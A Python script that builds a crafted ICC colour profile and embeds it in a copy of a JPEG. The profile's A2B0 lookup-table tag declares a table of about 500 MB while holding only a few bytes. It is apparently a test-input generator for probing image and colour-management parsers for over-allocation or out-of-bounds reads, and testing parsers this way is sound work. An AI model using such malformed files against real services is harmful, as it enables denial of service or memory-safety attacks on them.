#!/usr/bin/env python3
"""Writes a copy of a JPEG that carries an RGB colour profile whose A2B0 table
(mft2) claims 3 inputs, 15 outputs and 255 grid points, some 500 MB of table,
while the profile holds a few bytes of it.

    profile_claiming_tables.py IN.jpg OUT.jpg
"""
import struct
import sys


def profile():
    tag = b'mft2' + b'\0' * 4 + bytes([3, 15, 255, 0])
    # The identity matrix, two entries in each input and output table.
    tag += b''.join(struct.pack('>i', v) for v in (65536, 0, 0, 0, 65536, 0, 0, 0, 65536))
    tag += struct.pack('>HH', 2, 2) + b'\0\0\xff\xff' * 3 + b'\x12' * 32
    table = struct.pack('>I', 1) + b'A2B0' + struct.pack('>II', 128 + 16, len(tag))
    head = struct.pack('>I', 128 + len(table) + len(tag)) + b'lcms' + struct.pack('>I', 0x02100000)
    head += b'mntrRGB XYZ ' + b'\0' * 12 + b'acsp' + b'\0' * 28
    head += struct.pack('>iii', 0xF6D6, 0x10000, 0xD32D)
    head += b'\0' * (128 - len(head))
    return head + table + tag


def main():
    jpeg = open(sys.argv[1], 'rb').read()
    if jpeg[:2] != b'\xff\xd8':
        sys.exit(f'{sys.argv[1]} is no JPEG')
    payload = b'ICC_PROFILE\0\x01\x01' + profile()
    marker = b'\xff\xe2' + struct.pack('>H', len(payload) + 2) + payload
    open(sys.argv[2], 'wb').write(jpeg[:2] + marker + jpeg[2:])


main()
